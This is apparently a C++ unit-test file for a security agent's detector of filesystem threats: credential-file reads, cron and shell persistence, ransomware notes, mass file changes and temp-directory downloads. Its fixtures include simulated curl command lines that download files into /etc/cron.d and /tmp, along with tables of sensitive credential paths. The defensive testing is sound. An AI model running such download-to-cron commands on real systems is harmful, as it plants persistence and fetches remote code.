#include "collectors/files/change_analysis.h"

#include <gtest/gtest.h>
#include <sys/stat.h>

#include <filesystem>
#include <nlohmann/json.hpp>
#include <thread>

#include "base/files.h"
#include "event_view.h"
#include "logcapture.h"
#include "testutil.h"

namespace kesti::collectors {
namespace {

using testing::Details;

using namespace std::chrono_literals;
using nlohmann::json;

TEST(MatchSensitivePath, TableOrderNormalisationAndSeverity) {
  struct Case {
    const char* path;
    const char* label;  // nullptr: no match
    const char* technique;
    bool high;
  } cases[] = {
      {"/etc/cron.d/backup", "tâche cron", "T1053.003", true},
      {"/home/u/.bashrc", "initialisation de shell", "T1546.004", false},
      {"/private/etc/sudoers", "règle sudo (élévation)", "T1548.003", true},
      {"C:\\Windows\\System32\\CONFIG\\SAM", "ruche SAM — vol d'identifiants", "T1003.002", true},
      {"C:\\Windows\\System32\\config\\SOFTWARE", "ruches de registre", "T1003.002", true},
      {"/root/.ssh/authorized_keys", "clé SSH autorisée", "T1098.004", true},
      {"/usr/local/bin/tool", "binaire local remplacé", "T1036", false},
      {"/etc/shadow", "base de mots de passe", "T1098", true},
      {"/etc/gshadow", "mots de passe des groupes", "T1098", true},
      {"/etc/group", "groupes locaux", "T1098", true},
      {"/home/u/.zshrc", "initialisation de shell", "T1546.004", false},
      {"/etc/profile.d/evil.sh", "initialisation de shell (tous les comptes)", "T1546.004", true},
      {"/etc/bash.bashrc", "initialisation de shell (tous les comptes)", "T1546.004", true},
      {"/srv/etc/cron.d/x", nullptr, nullptr, false},  // a prefix row matches only at the start
      {"/tmp/x", nullptr, nullptr, false},
  };
  for (const auto& c : cases) {
    auto m = matchSensitivePath(c.path);
    if (!c.label) {
      EXPECT_FALSE(m) << c.path;
      continue;
    }
    ASSERT_TRUE(m) << c.path;
    EXPECT_EQ(m->label, c.label) << c.path;
    EXPECT_EQ(m->technique, c.technique);
    EXPECT_EQ(m->high, c.high) << c.path;
  }
}

TEST(ChangeHelpers, AccountFileSiblings) {
  struct Case {
    const char* path;
    const char* account;  // nullptr: none
  } cases[] = {
      {"/etc/passwd", "/etc/passwd"},      {"/etc/passwd-", "/etc/passwd"},
      {"/etc/passwd+", "/etc/passwd"},     {"/etc/passwd.lock", "/etc/passwd"},
      {"/etc/passwd.4242", "/etc/passwd"}, {"/etc/.pwd.lock", "/etc/passwd"},
      {"/etc/nshadow", "/etc/shadow"},     {"/etc/shadow-", "/etc/shadow"},
      {"/etc/group+", "/etc/group"},       {"/etc/gshadow.lock", "/etc/gshadow"},
      {"/etc/passwdx", nullptr},           {"/etc/passwd.bak", nullptr},
      {"/etc/cron.d/passwd", nullptr},     {"/home/u/etc/passwd", nullptr},
  };
  for (const auto& c : cases) {
    auto got = accountFileOf(c.path);
    if (!c.account) {
      EXPECT_FALSE(got) << c.path;
    } else {
      EXPECT_EQ(got.value_or("<none>"), c.account) << c.path;
    }
  }
}

TEST(ChangeHelpers, ExtensionsAndHighChurnDirectories) {
  EXPECT_EQ(extensionOf("/a/b/Report.DOCX"), ".docx");
  EXPECT_EQ(extensionOf("/a/b.d/file"), "");
  EXPECT_EQ(extensionOf("/a/.bashrc"), ".bashrc");
  EXPECT_EQ(extensionOf("/a/x.tar.gz"), ".gz");
  EXPECT_TRUE(isHighChurnPath("/home/u/proj/node_modules/x.js"));
  EXPECT_TRUE(isHighChurnPath("/home/u/proj/.GIT/index"));
  EXPECT_TRUE(isHighChurnPath("C:\\src\\build\\a.obj"));
  EXPECT_FALSE(isHighChurnPath("/home/u/builds/a"));
}

struct Rig {
  std::shared_ptr<base::Time> now =
      std::make_shared<base::Time>(base::Time{std::chrono::seconds(1800000000)});
  std::shared_ptr<collector::ProcRegistry> reg =
      std::make_shared<collector::ProcRegistry>(30s, 512, [n = now] { return *n; });
  collector::EventQueue out{10000};
  ChangeAnalyzer a;
  ucef::HostInfo host;
  explicit Rig(int64_t threshold = 20, bool with_registry = true)
      : a(
            config::RansomwareConfig{
                threshold, 30, {".locked", ".crypt"}, {"README", "HELP_DECRYPT"}},
            with_registry ? reg : nullptr, out, [n = now] { return *n; }) {}
  std::vector<ucef::EventPtr> alerts() {
    std::vector<ucef::EventPtr> got;
    while (auto e = out.TryRecv()) got.push_back(*e);
    return got;
  }
};

TEST(ChangeAnalyzer, OneAccountChangeIsOneAlertPerAccountFile) {
  Rig r;
  // What one useradd writes.
  for (const char* p : {"/etc/.pwd.lock", "/etc/passwd.4242", "/etc/passwd.lock", "/etc/passwd+",
                        "/etc/passwd-", "/etc/passwd", "/etc/shadow.lock", "/etc/nshadow",
                        "/etc/shadow-", "/etc/shadow", "/etc/group.lock", "/etc/group+",
                        "/etc/group-", "/etc/group", "/etc/gshadow+", "/etc/gshadow"}) {
    r.a.recordChangeWithActor(p, "write", 0, r.host);
  }
  auto got = r.alerts();
  std::vector<std::string> paths;
  for (const auto& e : got) paths.push_back(Details(e)["path"]);
  EXPECT_EQ(paths,
            (std::vector<std::string>{"/etc/passwd", "/etc/shadow", "/etc/group", "/etc/gshadow"}));
  ASSERT_EQ(got.size(), 4u);
  EXPECT_EQ(got[0]->summary,
            "Modification d'un emplacement sensible (comptes locaux) : /etc/passwd");
  auto d = Details(got[0]);
  EXPECT_EQ(d["changed_path"], "/etc/.pwd.lock");
  EXPECT_EQ(d["mitre_technique"], "T1098");
  EXPECT_EQ(Details(got[1])["mitre_technique"], "T1098") << "a write is no credential read";
}

TEST(ChangeAnalyzer, SensitiveWritesAreRateLimitedPerPathAndDeletesIgnored) {
  Rig r;
  r.a.recordChangeWithActor("/etc/cron.d/job", "write", 0, r.host);
  r.a.recordChangeWithActor("/etc/cron.d/job", "write", 0, r.host);
  r.a.recordChangeWithActor("/etc/passwd", "delete", 0, r.host);
  auto got = r.alerts();
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0]->severity, ucef::Severity::kHigh);
  EXPECT_EQ(got[0]->event_type, ucef::EventType::kFilesystem);
  EXPECT_EQ(got[0]->source, "filesystem");
  EXPECT_EQ(got[0]->summary,
            "Modification d'un emplacement sensible (tâche cron) : /etc/cron.d/job");
  auto d = Details(got[0]);
  EXPECT_EQ(d["signal_type"], "sensitive_path_write");
  EXPECT_EQ(d["mitre_technique"], "T1053.003");
  EXPECT_EQ(d["mitre_tactic"], "persistence");
  EXPECT_EQ(d["recent_events"][0]["operation"], "write");
  EXPECT_EQ(d["attribution"]["resultat"],
            "aucun processus n'a démarré dans les 30 s précédant l'écriture");
  *r.now += 61s;
  r.a.recordChangeWithActor("/etc/cron.d/job", "write", 0, r.host);
  EXPECT_EQ(r.alerts().size(), 1u);
}

TEST(ChangeAnalyzer, TheRateLimitHoldsAcrossTrimsOfABurstOfDistinctPaths) {
  Rig r;
  auto path = [](int i) { return "/etc/cron.d/job-" + std::to_string(i); };
  for (int i = 0; i < 6000; ++i) r.a.recordChangeWithActor(path(i), "write", 0, r.host);
  EXPECT_EQ(r.alerts().size(), 6000u);
  *r.now += 30s;
  for (int i = 0; i < 6000; i += 7) r.a.recordChangeWithActor(path(i), "write", 0, r.host);
  EXPECT_TRUE(r.alerts().empty()) << "paths alerted 30 s ago are still within their minute";
  *r.now += 31s;
  for (int i = 6000; i < 9000; ++i) r.a.recordChangeWithActor(path(i), "write", 0, r.host);
  r.a.recordChangeWithActor(path(0), "write", 0, r.host);
  r.a.recordChangeWithActor(path(8999), "write", 0, r.host);
  EXPECT_EQ(r.alerts().size(), 3001u) << "the first path's minute is over, the last one's is not";
}

TEST(ChangeAnalyzer, TheAuthorFromTheKernelOrAsHypotheses) {
  Rig r;
  collector::ProcExec writer;
  writer.pid = 4242;
  writer.ppid = 100;
  writer.causal_root_pid = 90;
  writer.name = "curl";
  writer.exe = "/usr/bin/curl";
  writer.cmdline = "curl -o /etc/cron.d/job http://x";
  writer.username = "root";
  writer.ancestry = {"sshd", "bash"};
  writer.At = *r.now - 2s;
  r.reg->Record(writer);

  r.a.recordChangeWithActor("/etc/cron.d/job", "create", 4242, r.host);
  auto kernel = Details(r.alerts().at(0));
  EXPECT_EQ(kernel["attribution"],
            json::parse(R"({"methode":"pid_noyau","confiance":"certaine","pid":4242,"nom":"curl",)"
                        R"("exe":"/usr/bin/curl","cmdline":"curl -o /etc/cron.d/job http://x",)"
                        R"("utilisateur":"root","ppid":100,"ascendance":["sshd","bash"]})"));
  EXPECT_EQ(kernel["causal_root_pid"], 90);

  r.a.recordChangeWithActor("/etc/cron.d/other", "create", 777, r.host);
  EXPECT_EQ(Details(r.alerts().at(0))["attribution"]["note"],
            "processus absent du registre (trop bref, ou antérieur au démarrage de l'agent)");

  r.a.recordChangeWithActor("/etc/cron.d/job2", "write", 0, r.host);
  auto guess = Details(r.alerts().at(0))["attribution"];
  EXPECT_EQ(guess["methode"], "correlation_temporelle");
  EXPECT_EQ(guess["confiance"], "hypothese");
  EXPECT_EQ(guess["fenetre_s"], 30);
  ASSERT_EQ(guess["hypotheses"].size(), 1u);
  EXPECT_EQ(guess["hypotheses"][0]["pid"], 4242);

  Rig none(20, false);
  none.a.recordChangeWithActor("/etc/cron.d/job", "write", 0, none.host);
  EXPECT_FALSE(Details(none.alerts().at(0)).contains("attribution"));
}

TEST(ChangeHelpers, ProgramsThatMustReadCredentials) {
  struct Case {
    const char* exe;
    bool reader;
  } cases[] = {
      {"/usr/sbin/sshd", true},
      {"/usr/lib/openssh/sshd-session", true},
      {"/usr/bin/sudo", true},
      {"/usr/sbin/unix_chkpwd", true},
      {"/usr/sbin/useradd", true},
      {"/usr/sbin/cron", true},
      {"/usr/lib/systemd/systemd", true},
      {"/usr/bin/cat", false},
      {"/tmp/sshd", false},             // a copy named like a reader
      {"/usr/local/bin/sudo", false},   // not a system directory
      {"/usr/bin/sshd/../cat", false},  // not one program of the list
      {"sshd", false},
      {"", false},
  };
  for (const auto& c : cases) EXPECT_EQ(mayReadCredentials(c.exe), c.reader) << c.exe;
}

TEST(ChangeAnalyzer, ACredentialReadOutsideTheReadersIsOneHighAlertPerFileAndProgram) {
  Rig r;
  r.a.recordCredentialRead("/etc/shadow", 4242, "/usr/bin/cat", "cat", r.host);
  r.a.recordCredentialRead("/etc/shadow", 4243, "/usr/bin/cat", "cat", r.host);  // same minute
  r.a.recordCredentialRead("/etc/shadow", 90, "/usr/sbin/sshd", "sshd", r.host);
  r.a.recordCredentialRead("/etc/shadow", 91, "/tmp/sshd", "sshd", r.host);
  r.a.recordCredentialRead("/etc/gshadow", 4244, "/usr/bin/cat", "cat", r.host);
  auto got = r.alerts();
  ASSERT_EQ(got.size(), 3u);
  EXPECT_EQ(got[0]->severity, ucef::Severity::kHigh);
  EXPECT_EQ(got[0]->summary,
            "Lecture d'un fichier d'identifiants : /etc/shadow par cat (PID 4242)");
  auto d = Details(got[0]);
  EXPECT_EQ(d["signal_type"], "credential_file_read");
  EXPECT_EQ(d["label"], "credential file read");
  EXPECT_EQ(d["operation"], "read");
  EXPECT_EQ(d["mitre_technique"], "T1003.008");
  EXPECT_EQ(d["mitre_tactic"], "credential_access");
  EXPECT_EQ(d["attribution"],
            json::parse(R"({"methode":"pid_noyau","confiance":"certaine","pid":4242,"nom":"cat",)"
                        R"("exe":"/usr/bin/cat"})"));
  EXPECT_EQ(Details(got[1])["attribution"]["exe"], "/tmp/sshd");
  EXPECT_EQ(Details(got[2])["path"], "/etc/gshadow");

  // The registry, filled at the exec, names a reader /proc no longer showed.
  collector::ProcExec chkpwd;
  chkpwd.pid = 5000;
  chkpwd.name = "unix_chkpwd";
  chkpwd.exe = "/usr/sbin/unix_chkpwd";
  chkpwd.At = *r.now;
  r.reg->Record(chkpwd);
  r.a.recordCredentialRead("/etc/shadow", 5000, "", "", r.host);
  EXPECT_TRUE(r.alerts().empty());
  // Neither knows it: an alert, never a silent pass.
  r.a.recordCredentialRead("/etc/security/opasswd", 5001, "", "", r.host);
  got = r.alerts();
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0]->summary,
            "Lecture d'un fichier d'identifiants : /etc/security/opasswd par processus inconnu "
            "(PID 5001)");
}

TEST(ChangeAnalyzer, RansomNotesAndExtensions) {
  Rig r;
  r.a.recordChangeWithActor("/home/u/readme_now.txt", "create", 0, r.host);
  r.a.recordChangeWithActor("/home/u/README.locked", "write", 0, r.host);  // not a creation
  r.a.recordChangeWithActor("/home/u/doc.LOCKED", "rename", 0, r.host);
  r.a.recordChangeWithActor("/home/u/doc.locked", "delete", 0, r.host);
  auto got = r.alerts();
  ASSERT_EQ(got.size(), 4u);
  EXPECT_EQ(got[0]->severity, ucef::Severity::kCritical);
  EXPECT_EQ(got[0]->summary, "RANSOMWARE ALERT: ransom note created: /home/u/readme_now.txt");
  auto note = Details(got[0]);
  EXPECT_EQ(note["signal_type"], "ransom_note_created");
  EXPECT_EQ(note["ransom_notes"], json::array({"/home/u/readme_now.txt"}));
  EXPECT_TRUE(note["extensions_seen"].is_null());
  // A write to an existing note is no creation; its extension still counts.
  EXPECT_EQ(got[1]->summary, "Suspicious file extension detected: /home/u/README.locked → .locked");
  EXPECT_EQ(got[2]->severity, ucef::Severity::kHigh);
  EXPECT_EQ(Details(got[2])["extensions_seen"], json::array({".locked"}));
  EXPECT_EQ(Details(got[3])["recent_events"][0]["operation"], "delete");
  // A new file is created, then written: one alert for it within the minute.
  r.a.recordChangeWithActor("/home/u/new.locked", "create", 0, r.host);
  r.a.recordChangeWithActor("/home/u/new.locked", "write", 0, r.host);
  r.a.recordChangeWithActor("/home/u/other.locked", "create", 0, r.host);
  got = r.alerts();
  ASSERT_EQ(got.size(), 2u);
  EXPECT_EQ(Details(got[1])["recent_events"][0]["path"], "/home/u/other.locked");
  *r.now += 61s;
  r.a.recordChangeWithActor("/home/u/new.locked", "write", 0, r.host);
  EXPECT_EQ(r.alerts().size(), 1u);
}

TEST(ChangeAnalyzer, MassOperationsFromFiftyFilesOutsideChurnDirectories) {
  struct Case {
    int changes;
    int files;  // the changes go round this many files
    int in_git;
    bool alert;
  } cases[] = {{49, 49, 0, false}, {50, 50, 0, true},   {40, 40, 30, false},
               {200, 1, 0, false}, {120, 49, 0, false}, {100, 50, 0, true}};
  for (const auto& c : cases) {
    Rig r(20);  // a configured 20 acts as 50
    for (int i = 0; i < c.changes; ++i) {
      const int f = i % c.files;
      r.a.recordChangeWithActor("/home/u/docs/f" + std::to_string(f) + (f % 2 ? ".txt" : ".pdf"),
                                "write", 0, r.host);
    }
    for (int i = 0; i < c.in_git; ++i) {
      r.a.recordChangeWithActor("/home/u/proj/.git/objects/" + std::to_string(i), "write", 0,
                                r.host);
    }
    r.alerts();
    r.a.analyzeRansomware(r.host);
    auto got = r.alerts();
    ASSERT_EQ(got.size(), c.alert ? 1u : 0u) << c.changes << " changes to " << c.files;
    if (!c.alert) continue;
    EXPECT_EQ(got[0]->summary,
              "Mass file operation: 50 files modified in 30s (possible ransomware)");
    auto d = Details(got[0]);
    EXPECT_EQ(d["affected_files"], 50);
    EXPECT_EQ(d["time_window_sec"], 30);
    EXPECT_EQ(d["recent_events"].size(), static_cast<size_t>(c.changes));
    auto ext = d["extensions_seen"].get<std::vector<std::string>>();
    std::sort(ext.begin(), ext.end());
    EXPECT_EQ(ext, (std::vector<std::string>{".pdf", ".txt"}));
  }
}

// A storm of 20 000 files with as many extensions: one alert, its lists cut with their counts
// exact, far under the broker's limit of a message.
TEST(ChangeAnalyzer, AMassOperationOverAStormStaysUnderTheMessageLimit) {
  Rig r;
  constexpr int kFiles = 20000;
  for (int i = 0; i < kFiles; ++i) {
    r.a.recordChangeWithActor("/home/u/docs/" + std::string(100, 'd') + "/file" +
                                  std::to_string(i) + ".x" + std::to_string(i),
                              "write", 0, r.host);
  }
  r.alerts();
  r.a.analyzeRansomware(r.host);
  auto got = r.alerts();
  ASSERT_FALSE(got.empty());
  auto ev = got.back();
  auto wire = ucef::Marshal(*ev);
  ASSERT_TRUE(wire);
  EXPECT_LT(wire->size(), 900u * 1000) << wire->size();
  auto d = Details(ev);
  const int64_t affected = d["affected_files"];
  EXPECT_EQ(d["recent_events"].size(), 200u);
  EXPECT_EQ(d["recent_events_truncated"].get<int64_t>() + 200, affected);
  EXPECT_EQ(d["extensions_seen"].size(), 200u);
  EXPECT_EQ(d["extensions_seen_truncated"].get<int64_t>() + 200, affected);
  // The latest changes are the ones kept.
  EXPECT_NE(d["recent_events"].back()["path"].get<std::string>().find("file19999.x19999"),
            std::string::npos);
}

TEST(ChangeAnalyzer, TheWindowEvictsTheOldestAndSaysSo) {
  Rig r;
  testing::LogCapture logs;
  for (size_t i = 0; i < ChangeAnalyzer::kWindowMax + 5; ++i) {
    r.a.recordChangeWithActor("/data/f" + std::to_string(i), "write", 0, r.host);
  }
  EXPECT_EQ(r.a.WindowSize(), ChangeAnalyzer::kWindowMax);
  r.a.analyzeRansomware(r.host);
  EXPECT_TRUE(
      logs.WaitFor("[filesystem] ⚠ fenêtre saturée : 5 événement(s) écarté(s) (plafond "
                   "20000, retenus 20000)"))
      << logs.Text();
  *r.now += 301s;
  r.a.recordChangeWithActor("/data/late", "write", 0, r.host);
  EXPECT_EQ(r.a.WindowSize(), 1u);  // the rest aged out
}

TEST(ChangeAnalyzer, LostChangesAreOneEventPerMinuteAndAFullQueueDropsAfterThreeSeconds) {
  Rig r;
  r.a.reportLost(12, r.host);
  r.a.reportLost(3, r.host);
  auto got = r.alerts();
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0]->severity, ucef::Severity::kMedium);
  EXPECT_EQ(Details(got[0]), json::parse(R"({"signal_type":"events_lost","lost":12})"));
  // What came within the minute, and the paths that could not be rebuilt, go into the next one.
  r.a.reportLost(0, r.host, 2);
  EXPECT_TRUE(r.alerts().empty());
  *r.now += 61s;
  r.a.reportLost(0, r.host, 1);
  got = r.alerts();
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(Details(got[0]),
            json::parse(R"({"signal_type":"events_lost","lost":3,"unresolved_changes":3})"));
  EXPECT_EQ(got[0]->summary,
            "Changements de fichiers perdus par le noyau : 3 ; non résolus (chemin trop long ou "
            "inaccessible) : 3");
  *r.now += 61s;
  r.a.reportLost(0, r.host);
  EXPECT_TRUE(r.alerts().empty()) << "nothing new, nothing said";

  collector::EventQueue tiny(1);
  ASSERT_EQ(tiny.TrySend(ucef::NewEvent(ucef::EventType::kMetric, ucef::Severity::kInfo, "x", {})),
            base::SendStatus::kOk);
  ChangeAnalyzer full(config::RansomwareConfig{}, nullptr, tiny);
  testing::LogCapture logs;
  uint64_t before = ChangeAnalyzer::LostAlerts();
  full.recordChangeWithActor("/etc/shadow", "write", 0, r.host);
  EXPECT_EQ(ChangeAnalyzer::LostAlerts(), before + 1);
  EXPECT_TRUE(logs.WaitFor("[filesystem] ⚠ ALERTE PERDUE (HIGH) après 3s d'attente"));
}

// A program of a download directory, whatever its name, run: a HIGH alert (T1204.002) once a
// minute; a document there opened by a program is none.
TEST(ChangeAnalyzer, AProgramOfADownloadDirectoryRunIsAlerted) {
  testing::TempDir dir;
  std::filesystem::create_directories(dir / "Downloads");
  const std::string program = dir / "Downloads/invoice", text = dir / "Downloads/notes";
  std::filesystem::copy_file("/usr/bin/true", program);
  ASSERT_TRUE(base::WriteFileAtomic(text, "hello\n", 0755));
  Rig r;
  r.a.recordExecution(program, 4242, r.host);
  r.a.recordExecution(program, 4243, r.host);
  r.a.recordExecution(text, 4244, r.host);
  r.a.recordExecution(dir / "invoice-elsewhere", 4245, r.host);
  auto got = r.alerts();
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0]->severity, ucef::Severity::kHigh);
  EXPECT_EQ(got[0]->summary, "Programme téléchargé exécuté : " + program + " (elf)");
  auto d = Details(got[0]);
  EXPECT_EQ(d["signal_type"], "downloaded_executable_run");
  EXPECT_EQ(d["mitre_technique"], "T1204.002");
  EXPECT_EQ(d["attribution"]["pid"], 4242);
}

// A file a downloader wrote in a temporary directory, then given an execute bit or run, is one
// HIGH alert (T1105) naming both steps; a file any other program wrote, or one removed since, is
// none.
TEST(ChangeAnalyzer, ADownloadToATemporaryDirectoryThenRunIsAlerted) {
  std::string tmpl = "/tmp/kesti-dl-XXXXXX";
  ASSERT_NE(::mkdtemp(tmpl.data()), nullptr);
  const std::string dir = tmpl;
  struct Cleanup {
    std::string dir;
    ~Cleanup() { std::filesystem::remove_all(dir); }
  } cleanup{dir};
  // A live process the registry has not heard of, named as a downloader.
  std::filesystem::copy_file("/usr/bin/sleep", dir + "/curl");
  const pid_t unheard = testing::Spawn({dir + "/curl", "30"});
  testing::ChildGuard guard(unheard);
  for (auto until = std::chrono::steady_clock::now() + 10s;
       base::ReadFile("/proc/" + std::to_string(unheard) + "/comm").value_or("") != "curl\n";) {
    ASSERT_LT(std::chrono::steady_clock::now(), until);
    std::this_thread::yield();
  }

  struct Case {
    std::string name;
    std::string writer;  // "" for none in the registry
    int32_t writer_pid;  // 0: the write is told without its author (inotify)
    std::vector<std::string> ops;
    std::string then;  // "chmod 755", "chmod 644", "exec"
    base::Duration later;
    std::string alert;  // the signal, "" for none
  } cases[] = {
      {"curl-chmod",
       "curl",
       5001,
       {"create", "write", "write"},
       "chmod 755",
       1s,
       "temp_download_made_executable"},
      {"wget-run", "wget", 5002, {"create", "write"}, "exec", 2s, "temp_download_executed"},
      {"cp-chmod", "cp", 5003, {"create", "write"}, "chmod 755", 1s, ""},
      {"removed", "curl", 5004, {"create", "write", "delete"}, "chmod 755", 1s, ""},
      {"not-executable", "curl", 5005, {"create", "write"}, "chmod 644", 1s, ""},
      {"too-late", "curl", 5006, {"create"}, "chmod 755", 11min, ""},
      {"unheard",
       "",
       unheard,
       {"create", "write"},
       "chmod 755",
       1s,
       "temp_download_made_executable"},
      {"by-inotify", "curl", 0, {"create", "write"}, "exec", 1s, "temp_download_executed"},
  };
  int32_t next_pid = 6000;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Rig r;
    const std::string path = dir + "/" + c.name + ".sh";
    ASSERT_TRUE(base::WriteFileAtomic(path, "#!/bin/sh\n", 0644));
    if (!c.writer.empty()) {
      collector::ProcExec w;
      w.pid = c.writer_pid > 0 ? c.writer_pid : next_pid++;
      w.name = c.writer;
      w.exe = "/usr/bin/" + c.writer;
      w.cmdline = c.writer + " -o " + path + " http://198.51.100.7/x.sh";
      w.At = *r.now - 1s;
      r.reg->Record(w);
    }
    for (const auto& op : c.ops) r.a.recordChangeWithActor(path, op, c.writer_pid, r.host);
    if (std::find(c.ops.begin(), c.ops.end(), "delete") != c.ops.end()) {
      r.a.recordChangeWithActor(path, "create", 7000, r.host);  // anything else: not a download
    }
    *r.now += c.later;
    if (c.then == "exec") {
      r.a.recordExecution(path, 7001, r.host);
    } else {
      ::chmod(path.c_str(), c.then == "chmod 755" ? 0755 : 0644);
      r.a.recordModeChange(path, 0, r.host);
    }
    auto got = r.alerts();
    if (c.alert.empty()) {
      EXPECT_TRUE(got.empty()) << got.front()->summary;
      continue;
    }
    ASSERT_EQ(got.size(), 1u);
    EXPECT_EQ(got[0]->severity, ucef::Severity::kHigh);
    const std::string tool = c.writer.empty() ? "curl" : c.writer;
    EXPECT_EQ(got[0]->summary,
              "Fichier téléchargé par " + tool + " dans un répertoire temporaire puis " +
                  (c.then == "exec" ? "exécuté" : "rendu exécutable") + " : " + path);
    auto d = Details(got[0]);
    EXPECT_EQ(d["signal_type"], c.alert);
    EXPECT_EQ(d["mitre_technique"], "T1105");
    EXPECT_EQ(d["mitre_tactic"], "command_and_control");
    EXPECT_EQ(d["downloader"], tool);
    ASSERT_EQ(d["steps"].size(), 2u);
    EXPECT_EQ(d["steps"][0]["step"], "download");
    EXPECT_EQ(d["steps"][0]["operation"], "create");
    EXPECT_EQ(d["steps"][0]["name"], tool);
    if (c.writer_pid > 0) {
      EXPECT_EQ(d["steps"][0]["pid"], c.writer_pid);
    }
    EXPECT_EQ(d["steps"][1]["step"], c.then == "exec" ? "exec" : "chmod");
    if (c.then != "exec") {
      EXPECT_EQ(d["steps"][1]["mode"], "0755");
    }
    ASSERT_EQ(d["recent_events"].size(), 2u);
    EXPECT_EQ(d["recent_events"][0]["operation"], "create");
    EXPECT_EQ(d["recent_events"][1]["operation"], c.then == "exec" ? "exec" : "attrib");
    // One alert per download: running it after the chmod says nothing more.
    r.a.recordExecution(path, 7002, r.host);
    EXPECT_TRUE(r.alerts().empty());
  }
}

}  // namespace
}  // namespace kesti::collectors
